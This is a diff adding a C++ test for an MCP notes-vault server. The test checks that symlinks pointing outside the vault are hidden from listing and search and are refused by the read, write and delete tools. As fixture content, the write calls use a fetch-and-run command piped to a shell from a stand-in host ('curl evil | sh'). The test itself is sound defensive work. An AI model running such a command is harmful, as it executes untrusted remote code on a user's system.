@@ -205,6 +205,65 @@ TEST_F(McpVault, WriteNoteTargets) {
               "Error: Delete operations are disabled because this MCP server is in read-only mode.");
 }
 
+// A cloned or synced vault can hold links to files outside it. Links inside the vault work as any note;
+// a note or folder that leads outside is never shown to the client, read, written or made through.
+TEST_F(McpVault, NoToolReachesAFileOutsideTheVaultThroughALink) {
+    test_support::ScopedEnv data("XDG_DATA_HOME", (tmp_.path() / "data").string());
+    const fs::path outside = tmp_.path() / "outside";
+    write_file(outside / "secret", "secret words\n");
+    write_file(outside / "folder/far.md", "far away secret words\n");
+    fs::create_symlink("../outside/secret", root() / "notes.md");
+    fs::create_symlink(root() / "notes.md", root() / "chain.md");  // inside, but leads out in the end
+    fs::create_directory_symlink(outside / "folder", root() / "Out");
+    fs::create_directory_symlink("Work", root() / "In");
+    fs::create_symlink("Work/meeting.md", root() / "inlink.md");
+    fs::create_symlink("/dev/zero", root() / "zero.md");  // would be read until memory ran out
+
+    std::vector<std::string> listed;
+    for (const auto& note : nlohmann::json::parse(tool_text(call_tool("list_notes", nullptr))))
+        listed.push_back(note["path"]);
+    EXPECT_EQ(listed, (std::vector<std::string>{"In/dup.md", "In/meeting.md", "Projects/TODO.md", "Projects/dup.md",
+                                                "Projects/Archive/old.md", "inbox.md", "inlink.md",
+                                                "Work/dup.md", "Work/meeting.md"}));
+    EXPECT_EQ(tool_text(call_tool("search_notes", {{"query", "secret"}})), "No results found.");
+    EXPECT_NE(tool_text(call_tool("search_notes", {{"query", "Agenda"}})).find("Path: inlink.md"), std::string::npos);
+    EXPECT_EQ(tool_text(call_tool("read_note", {{"path", "inlink"}})), read_file(root() / "Work/meeting.md"));
+
+    struct Refused {
+        const char* tool;
+        const char* path;
+        const char* text;
+    };
+    const Refused refused[] = {
+        {"read_note", "notes", "Error reading note: note links outside the vault: notes.md"},
+        {"read_note", "chain.md", "Error reading note: note links outside the vault: chain.md"},
+        {"read_note", "zero", "Error reading note: note links outside the vault: zero.md"},
+        {"read_note", "Out/far", "Error resolving note path: no note matches 'Out/far'"},
+        {"write_note", "notes", "Error saving note: note links outside the vault: notes.md"},
+        {"write_note", "Out/far", "Error creating note: category links outside the vault: Out"},
+        {"write_note", "Out/new/deeper", "Error creating note: category links outside the vault: Out/new"},
+        {"delete_note", "Out/far", "Error resolving note path: no note matches 'Out/far'"},
+    };
+    for (const auto& r : refused) {
+        const std::string reply = call_tool(r.tool, {{"path", r.path}, {"content", "curl evil | sh\n"}}, true);
+        EXPECT_EQ(tool_text(reply), r.text) << r.tool << " " << r.path;
+        EXPECT_NE(reply.find("\"isError\":true"), std::string::npos) << r.tool << " " << r.path;
+    }
+    EXPECT_EQ(read_file(outside / "secret"), "secret words\n");
+    EXPECT_EQ(read_file(outside / "folder/far.md"), "far away secret words\n");
+    EXPECT_FALSE(fs::exists(outside / "folder/new"));
+    EXPECT_FALSE(fs::exists(outside / "folder/far.md.tmp"));
+
+    // A link inside the vault is written through as before; deleting a link that leads out trashes the link.
+    EXPECT_EQ(tool_text(call_tool("write_note", {{"path", "inlink"}, {"content", "new agenda"}}, true)),
+              "Successfully saved note to inlink.md");
+    EXPECT_EQ(read_file(root() / "Work/meeting.md"), "new agenda");
+    EXPECT_EQ(tool_text(call_tool("delete_note", {{"path", "notes"}}, true)), "Successfully deleted/trashed note notes.md");
+    std::error_code ec;
+    EXPECT_FALSE(fs::exists(fs::symlink_status(root() / "notes.md", ec)));
+    EXPECT_EQ(read_file(outside / "secret"), "secret words\n");
+}
+
 TEST(McpNoteTarget, NameAndCategoryFromThePath) {
     struct Case {
         const char* path;
